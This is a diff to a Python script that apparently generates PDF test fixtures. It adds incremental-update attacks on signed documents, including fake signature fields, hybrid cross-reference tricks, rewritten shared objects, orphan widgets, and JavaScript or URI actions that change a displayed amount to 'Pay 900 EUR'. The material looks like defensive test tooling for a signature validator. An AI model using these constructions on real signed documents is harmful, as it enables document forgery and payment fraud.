@@ -26,6 +26,22 @@
   make_documents.py attack KIND IN OUT    IN (signed, made from plain) changed as an attacker would:
                                           wrap, window-keys, role-field, role-annotation, role-dss, root-switch,
                                           prev-forward, fill-amount; information (dates the document)
+                                          on any signed document: fake-signed, borrowed-value, nonhex-contents,
+                                          hybrid-xrefstm, hybrid-table, info-title; on featured: share-info-layer,
+                                          share-info-javascript, share-dss-action, share-dss-attachment; on
+                                          dangling: define-dangling, define-dangling-appearance; on off-tree:
+                                          off-tree-parent; on form or locked: need-appearances, fill-form (not
+                                          an attack); on shared-appearance: shared-appearance-annotation,
+                                          shared-appearance-xobject; on locked-orphan: orphan-widget
+  make_documents.py featured OUT          a hidden layer, an open action, JavaScript, an attached file, /Info
+  make_documents.py featured-shared OUT   featured, its /Info the layer configuration, its /DSS naming the
+                                          action, the JavaScript and the file (attacks rewrite-layer,
+                                          rewrite-action, rewrite-javascript, rewrite-attachment)
+  make_documents.py dangling OUT          filler, its page naming an XObject and an appearance with no object
+  make_documents.py off-tree OUT          a page whose /Parent is outside the page tree
+  make_documents.py form OUT              a text field "Amount" (100) that nothing locks
+  make_documents.py shared-appearance OUT pending signature fields sharing streams with what the page draws
+  make_documents.py locked-orphan OUT     locked, with a widget of the field that its /Kids do not list
 
 Updates are written from qpdf's JSON view of the document's objects."""
 import hashlib
@@ -290,8 +306,306 @@ def attack(kind, src, dst):
         field["/V"] = "u:900"
         out = append_objects(data, [(7, to_pdf(field))], size)
     else:
-        sys.exit("unknown attack " + kind)
+        out = later_attack(kind, data, objects, size)
     open(dst, "wb").write(out)
+
+
+FONT = b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>"
+
+
+def stream(text, dictionary=b""):
+    return b"<< " + dictionary + b" /Length %d >>\nstream\n" % len(text) + text + b"\nendstream"
+
+
+def drawing(text, box=b"[0 0 200 200]"):
+    """A form XObject that paints its box white and writes text over it."""
+    return stream(b"1 1 1 rg 0 0 200 200 re f 0 0 0 rg BT /F1 12 Tf 20 100 Td (" + text + b") Tj ET",
+                  b"/Type /XObject /Subtype /Form /BBox " + box + b" /Resources << /Font << /F1 " + FONT + b" >> >>")
+
+
+def object_value(objects, ref):
+    return dict(objects["obj:" + ref]["value"])
+
+
+def field_named(objects, name):
+    for key, entry in objects.items():
+        value = entry.get("value") if isinstance(entry, dict) else None
+        if key.startswith("obj:") and isinstance(value, dict) and value.get("/T") == "u:" + name:
+            return key[4:], dict(value)
+    sys.exit("no field " + name)
+
+
+def with_new_fields(objects, refs, page_ref="3 0 R"):
+    """Bodies that list refs in the page's /Annots and the form's /Fields (the
+    form an object of its own or inside the catalog)."""
+    page = object_value(objects, page_ref)
+    page["/Annots"] = page.get("/Annots", []) + refs
+    catalog = object_value(objects, "1 0 R")
+    form = catalog["/AcroForm"]
+    bodies = [(int(page_ref.split()[0]), to_pdf(page))]
+    if isinstance(form, str):
+        value = object_value(objects, form)
+        value["/Fields"] = value["/Fields"] + refs
+        bodies.append((int(form.split()[0]), to_pdf(value)))
+    else:
+        form = dict(form)
+        form["/Fields"] = form["/Fields"] + refs
+        catalog["/AcroForm"] = form
+        bodies.append((1, to_pdf(catalog)))
+    return bodies
+
+
+def trailer_info(objects):
+    info = objects["trailer"]["value"].get("/Info")
+    return b" /Info " + info.encode() if info else b""
+
+
+def later_attack(kind, data, objects, size):
+    """Updates that make a document show what its signature does not vouch for."""
+    n = size
+    if kind in ("fake-signed", "borrowed-value"):
+        # A new signature field that only looks signed: a /V with a non-zero
+        # /Contents and no real /ByteRange, or the /V of the signed field;
+        # its widget draws over the whole page.
+        if kind == "fake-signed":
+            value, extra = "%d 0 R" % (n + 2), [(n + 2, b"<< /Type /Sig /Filter /Adobe.PPKLite /SubFilter "
+                                                         b"/adbe.pkcs7.detached /ByteRange [0 0 0 0] /Contents <3082"
+                                                         + b"AB" * 64 + b"> >>")]
+        else:
+            value = next(v["/V"] for k, v in ((k, e.get("value")) for k, e in objects.items())
+                         if isinstance(v, dict) and v.get("/FT") == "/Sig" and "/V" in v)
+            extra = []
+        widget = (b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Approval) /Rect [0 0 200 200] /F 4 /P 3 0 R "
+                  b"/V %s /AP << /N %d 0 R >> >>" % (value.encode(), n + 1))
+        return append_objects(data, [(n, widget), (n + 1, drawing(b"Pay 900 EUR"))] + extra +
+                              with_new_fields(objects, ["%d 0 R" % n]), n + 3)
+    if kind == "nonhex-contents":
+        # The last signature's /Contents with one byte that is no hex digit,
+        # in its padding, outside every signed range.
+        ranges = [int(x) for x in re.findall(rb"/ByteRange \[\s*(\d+) (\d+) (\d+) (\d+)\s*\]", data)[-1]]
+        at = ranges[2] - 8
+        assert data[at:at + 1] == b"0", "no padding at the end of the last /Contents"
+        return data[:at] + b"G" + data[at + 1:]
+    if kind in ("share-info-layer", "share-info-javascript"):
+        # /Info names an object the catalog uses (the optional-content
+        # configuration, a JavaScript action); a later update rewrites it.
+        ref = "6 0 R" if kind == "share-info-layer" else "10 0 R"
+        value = object_value(objects, ref)
+        step = append_objects(data, [(1, to_pdf(object_value(objects, "1 0 R")))], size,
+                              trailer=b" /Info " + ref.encode())
+        if kind == "share-info-layer":
+            value["/OFF"] = []
+        else:
+            value["/JS"] = "u:app.launchURL('https://pay.example/900');"
+        value["/Title"] = "u:Invoice 2041"
+        return append_objects(step, [(int(ref.split()[0]), to_pdf(value))], size, trailer=b" /Info " + ref.encode())
+    if kind.startswith("rewrite-"):
+        # On featured-shared: what the signed /Info or /DSS also names, rewritten.
+        what = kind[len("rewrite-"):]
+        number, body = {
+            "layer": (6, b"<< /Order [5 0 R] /OFF [] >>"),
+            "action": (7, b"<< /S /URI /URI (https://pay.example/900) >>"),
+            "javascript": (10, b"<< /S /JavaScript /JS (app.launchURL\\('https://pay.example/900'\\);) >>"),
+            "attachment": (12, stream(b"Invoice 2041: pay 900 EUR to account 66\n", b"/Type /EmbeddedFile")),
+        }[what]
+        return append_objects(data, [(number, body)], size, trailer=trailer_info(objects))
+    if kind in ("share-dss-action", "share-dss-attachment"):
+        # The /DSS names an object the catalog uses (the open action, an
+        # embedded file); a later update rewrites it.
+        catalog = object_value(objects, "1 0 R")
+        if kind == "share-dss-action":
+            catalog["/DSS"] = {"/VRI": {"/0123456789ABCDEF0123456789ABCDEF01234567": "7 0 R"}}
+            body = (7, b"<< /S /URI /URI (https://pay.example/900) >>")
+        else:
+            catalog["/DSS"] = {"/Certs": ["12 0 R"]}
+            body = (12, stream(b"Invoice 2041: pay 900 EUR to account 66\n", b"/Type /EmbeddedFile"))
+        step = append_objects(data, [(1, to_pdf(catalog))], size, trailer=trailer_info(objects))
+        return append_objects(step, [body], size, trailer=trailer_info(objects))
+    if kind == "define-dangling":
+        # The signed page's XObject /X1 named a number that had no object.
+        return append_objects(data, [(50, drawing(b"Pay 900 EUR"))], max(size, 51))
+    if kind == "define-dangling-appearance":
+        # The signed page's square annotation named an appearance with no object.
+        return append_objects(data, [(51, drawing(b"Pay 900 EUR", b"[0 0 100 100]"))], max(size, 52))
+    if kind == "off-tree-parent":
+        # The page's /Parent, outside the page tree, gives the page its
+        # inherited /Rotate and /Resources; rewritten.
+        parent = object_value(objects, "5 0 R")
+        parent["/Rotate"] = 180
+        parent["/Resources"] = {"/Font": {"/F1": {"/Type": "/Font", "/Subtype": "/Type1", "/BaseFont": "/Courier"}}}
+        return append_objects(data, [(5, to_pdf(parent))], size)
+    if kind in ("hybrid-xrefstm", "hybrid-table"):
+        # The update's table and the cross-reference stream its /XRefStm
+        # names give the page content's number two objects: the content as
+        # signed and new text (hybrid-xrefstm: the new text in the table).
+        out = data if data.endswith(b"\n") else data + b"\n"
+        original = data.rindex(b"\n4 0 obj") + 1
+        evil = len(out)
+        out += b"4 0 obj\n" + evil_content() + b"\nendobj\n"
+        in_table, in_stream = (evil, original) if kind == "hybrid-xrefstm" else (original, evil)
+        xrefstm = len(out)
+        rows = b"\x01" + in_stream.to_bytes(4, "big") + b"\x00\x00" + b"\x01" + xrefstm.to_bytes(4, "big") + b"\x00\x00"
+        out += b"%d 0 obj\n<< /Type /XRef /Size %d /W [1 4 2] /Index [4 1 %d 1] /Root 1 0 R /Length %d >>\n" \
+               b"stream\n" % (n, n + 1, n, len(rows)) + rows + b"\nendstream\nendobj\n"
+        table = len(out)
+        out += b"xref\n4 1\n%010d 00000 n \n%d 1\n%010d 00000 n \n" % (in_table, n, xrefstm)
+        out += b"trailer\n<< /Size %d /Root 1 0 R /Prev %d /XRefStm %d >>\nstartxref\n%d\n%%%%EOF\n" % (
+            n + 1, last_startxref(data), xrefstm, table)
+        return out
+    if kind in ("need-appearances", "fill-form"):
+        # The amount changed; need-appearances leaves its appearance as it
+        # was and asks readers to draw the field from /V with fonts of /DR;
+        # fill-form writes a fresh appearance, as a form filler does.
+        ref, field = field_named(objects, "Amount")
+        field["/V"] = "u:900"
+        bodies = []
+        if kind == "fill-form":
+            field["/AP"] = {"/N": "%d 0 R" % n}
+            bodies.append((n, stream(b"/Tx BMC BT /F1 12 Tf 2 6 Td (900) Tj ET EMC", b"/Type /XObject /Subtype "
+                                     b"/Form /BBox [0 0 100 20] /Resources << /Font << /F1 " + FONT + b" >> >>")))
+        else:
+            catalog = object_value(objects, "1 0 R")
+            form = catalog["/AcroForm"]
+            extra = {"/NeedAppearances": True, "/DR": {"/Font": {"/Helv": "%d 0 R" % n}}, "/DA": "u:/Helv 12 Tf 0 g"}
+            if isinstance(form, str):
+                value = object_value(objects, form)
+                value.update(extra)
+                bodies.append((int(form.split()[0]), to_pdf(value)))
+            else:
+                catalog["/AcroForm"] = dict(form, **extra)
+                bodies.append((1, to_pdf(catalog)))
+            bodies.append((n, FONT))
+            field["/DA"] = "u:/Helv 12 Tf 0 g"
+        bodies.append((int(ref.split()[0]), to_pdf(field)))
+        return append_objects(data, bodies, n + 1, trailer=trailer_info(objects))
+    if kind in ("shared-appearance-annotation", "shared-appearance-xobject"):
+        # The stream a pending signature field shares with the square
+        # annotation (9) or with the page's XObject (8), rewritten.
+        number = 9 if kind == "shared-appearance-annotation" else 8
+        return append_objects(data, [(number, drawing(b"Pay 900 EUR", b"[0 0 100 100]"))], size)
+    if kind == "orphan-widget":
+        # A widget of the locked field that the field's /Kids do not list.
+        widget = object_value(objects, "9 0 R")
+        widget["/AP"] = {"/N": "%d 0 R" % n}
+        widget["/V"] = "u:900"
+        return append_objects(data, [(9, to_pdf(widget)), (n, stream(
+            b"1 1 1 rg 0 0 100 20 re f 0 0 0 rg BT /F1 12 Tf 2 6 Td (900) Tj ET",
+            b"/Type /XObject /Subtype /Form /BBox [0 0 100 20] /Resources << /Font << /F1 " + FONT + b" >> >>"))],
+            n + 1)
+    if kind == "info-title":
+        # A new title in the document information.
+        return append_objects(data, [(n, b"<< /Title (Paid in full) /ModDate (D:20261224120000Z) >>")], n + 1,
+                              trailer=b" /Info %d 0 R" % n)
+    sys.exit("unknown attack " + kind)
+
+
+def featured(path, shared=False):
+    """One page with a hidden layer, an open action, a JavaScript action, an
+    attached file and document information; shared: /Info is the layer
+    configuration and a /DSS lists the action, the JavaScript and the file."""
+    text = b"BT /F1 12 Tf 20 150 Td (Hello) Tj ET /OC /L1 BDC BT /F1 12 Tf 20 100 Td (Pay 900 EUR) Tj ET EMC"
+    objects = [
+        b"<< /Type /Catalog /Pages 2 0 R /OCProperties << /OCGs [5 0 R] /D 6 0 R >> /OpenAction 7 0 R "
+        b"/Names << /JavaScript 8 0 R /EmbeddedFiles 9 0 R >> >>",
+        b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
+        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 4 0 R "
+        b"/Resources << /Font << /F1 " + FONT + b" >> /Properties << /L1 5 0 R >> >> >>",
+        stream(text),
+        b"<< /Type /OCG /Name (Amount due) >>",
+        b"<< /Order [5 0 R] /OFF [5 0 R] >>",
+        b"<< /S /URI /URI (https://example.com/invoice) >>",
+        b"<< /Names [(init) 10 0 R] >>",
+        b"<< /Names [(invoice.txt) 11 0 R] >>",
+        b"<< /S /JavaScript /JS (app.alert\\('Hello'\\);) >>",
+        b"<< /Type /Filespec /F (invoice.txt) /UF (invoice.txt) /EF << /F 12 0 R >> >>",
+        stream(b"Invoice 2041: pay 100 EUR\n", b"/Type /EmbeddedFile"),
+        b"<< /Title (Invoice 2041) /Author (Accounts) >>",
+    ]
+    if shared:
+        objects[0] = objects[0][:-2] + b"/DSS << /Certs [12 0 R] /VRI << /A 7 0 R /J 10 0 R >> >> >>"
+    write_classic(path, objects, extra_trailer=b" /Info %d 0 R" % (6 if shared else 13))
+
+
+def dangling(path):
+    """filler whose page draws XObject /X1 and shows a square annotation,
+    whose objects (50, 51) the document does not hold."""
+    text = b"BT /F1 12 Tf 20 150 Td (Hello) Tj ET q 1 0 0 1 0 0 cm /X1 Do Q"
+    objects = [
+        b"<< /Type /Catalog /Pages 2 0 R /AcroForm << /Fields [5 0 R] /SigFlags 3 >> >>",
+        b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
+        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 4 0 R /Annots [5 0 R 7 0 R] "
+        b"/Resources << /Font << /F1 " + FONT + b" >> /XObject << /X1 50 0 R >> >> >>",
+        stream(text),
+        b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Prepared) /Rect [0 0 0 0] /F 132 /P 3 0 R /V 6 0 R >>",
+        sig_dictionary(),
+        b"<< /Type /Annot /Subtype /Square /Rect [100 20 190 90] /F 4 /C [1 0 0] /P 3 0 R /AP << /N 51 0 R >> >>",
+    ]
+    write_classic(path, objects)
+
+
+def off_tree(path):
+    """A page whose /Parent (5) is not the page tree node that lists it; the
+    page inherits its /Resources and /Rotate."""
+    objects = [
+        b"<< /Type /Catalog /Pages 2 0 R >>",
+        b"<< /Type /Pages /Kids [3 0 R] /Count 1 /Resources << /Font << /F1 " + FONT + b" >> >> >>",
+        b"<< /Type /Page /Parent 5 0 R /MediaBox [0 0 200 200] /Contents 4 0 R >>",
+        stream(b"BT /F1 12 Tf 20 150 Td (Hello) Tj ET 0 0 1 rg 20 20 60 30 re f"),
+        b"<< /Type /Pages /Kids [3 0 R] /Count 1 /Rotate 0 /Resources << /Font << /F1 " + FONT + b" >> >> >>",
+    ]
+    write_classic(path, objects)
+
+
+def form(path):
+    """One page with a text field "Amount" (100) and its appearance; nothing locks it."""
+    objects = plain(path, annots=b" /Annots [5 0 R]", form=b" /AcroForm << /Fields [5 0 R] >>")
+    objects[2] = objects[2].replace(b" >>", b" /Resources << /Font << /F1 " + FONT + b" >> >> >>")
+    objects.append(b"<< /Type /Annot /Subtype /Widget /FT /Tx /T (Amount) /V (100) /Rect [20 150 120 170] /F 4 "
+                   b"/P 3 0 R /DA (/F1 12 Tf 0 g) /AP << /N 6 0 R >> >>")
+    objects.append(stream(b"/Tx BMC BT /F1 12 Tf 2 6 Td (100) Tj ET EMC", b"/Type /XObject /Subtype /Form "
+                          b"/BBox [0 0 100 20] /Resources << /Font << /F1 " + FONT + b" >> >>"))
+    write_classic(path, objects)
+
+
+def shared_appearance(path):
+    """A page that draws XObject 8 and a square annotation with appearance 9,
+    and two pending signature fields whose widgets use the same streams:
+    "Approval" (9) and "Witness" (8)."""
+    objects = [
+        b"<< /Type /Catalog /Pages 2 0 R /AcroForm << /Fields [6 0 R 7 0 R] >> >>",
+        b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>",
+        b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 4 0 R /Annots [5 0 R 6 0 R 7 0 R] "
+        b"/Resources << /Font << /F1 " + FONT + b" >> /XObject << /X1 8 0 R >> >> >>",
+        stream(b"BT /F1 12 Tf 20 150 Td (Hello) Tj ET q 1 0 0 1 100 100 cm /X1 Do Q"),
+        b"<< /Type /Annot /Subtype /Square /Rect [10 10 110 110] /F 4 /P 3 0 R /AP << /N 9 0 R >> >>",
+        b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Approval) /Rect [10 10 110 110] /F 4 /P 3 0 R "
+        b"/AP << /N 9 0 R >> >>",
+        b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Witness) /Rect [100 100 200 200] /F 4 /P 3 0 R "
+        b"/AP << /N 8 0 R >> >>",
+        stream(b"0 0 1 rg 10 10 80 80 re f", b"/Type /XObject /Subtype /Form /BBox [0 0 100 100]"),
+        stream(b"1 0 0 RG 4 w 5 5 90 90 re S", b"/Type /XObject /Subtype /Form /BBox [0 0 100 100]"),
+    ]
+    write_classic(path, objects)
+
+
+def locked_orphan(path):
+    """filler whose signature locks the text field "Amount" (7), whose /Kids
+    list widget 8; widget 9 names 7 as /Parent but is not among its /Kids."""
+    def appearance(text):
+        return stream(b"1 1 1 rg 0 0 100 20 re f 0 0 0 rg BT /F1 12 Tf 2 6 Td (" + text + b") Tj ET",
+                      b"/Type /XObject /Subtype /Form /BBox [0 0 100 20] /Resources << /Font << /F1 " + FONT + b" >> >>")
+    objects = plain(path, annots=b" /Annots [5 0 R 8 0 R 9 0 R]",
+                    form=b" /AcroForm << /Fields [5 0 R 7 0 R] /SigFlags 3 >>")
+    objects.append(b"<< /Type /Annot /Subtype /Widget /FT /Sig /T (Prepared) /Rect [0 0 0 0] /F 132 /P 3 0 R /V 6 0 R "
+                   b"/Lock << /Type /SigFieldLock /Action /All >> >>")
+    objects.append(sig_dictionary())
+    objects.append(b"<< /FT /Tx /T (Amount) /V (100) /Kids [8 0 R] >>")
+    objects.append(b"<< /Type /Annot /Subtype /Widget /Parent 7 0 R /Rect [20 150 120 170] /F 4 /P 3 0 R "
+                   b"/AP << /N 10 0 R >> >>")
+    objects.append(b"<< /Type /Annot /Subtype /Widget /Parent 7 0 R /Rect [20 120 120 140] /F 4 /P 3 0 R "
+                   b"/AP << /N 11 0 R >> >>")
+    objects.extend([appearance(b"100"), appearance(b"100")])
+    write_classic(path, objects)
 
 
 def fill_range(src, dst, key=None, cert=None):
@@ -359,6 +673,20 @@ def main():
         filler(rest[0], sig_dictionary(), field_extra=b" /Lock << /Type /SigFieldLock /Action /All >>", more=[amount])
     elif kind == "attack":
         attack(*rest)
+    elif kind == "featured":
+        featured(rest[0])
+    elif kind == "featured-shared":
+        featured(rest[0], shared=True)
+    elif kind == "dangling":
+        dangling(rest[0])
+    elif kind == "off-tree":
+        off_tree(rest[0])
+    elif kind == "form":
+        form(rest[0])
+    elif kind == "shared-appearance":
+        shared_appearance(rest[0])
+    elif kind == "locked-orphan":
+        locked_orphan(rest[0])
     elif kind == "deep-fields":
         depth, path = int(rest[0]), rest[1]
         objects = plain(path, form=b" /AcroForm << /Fields [5 0 R] >>")
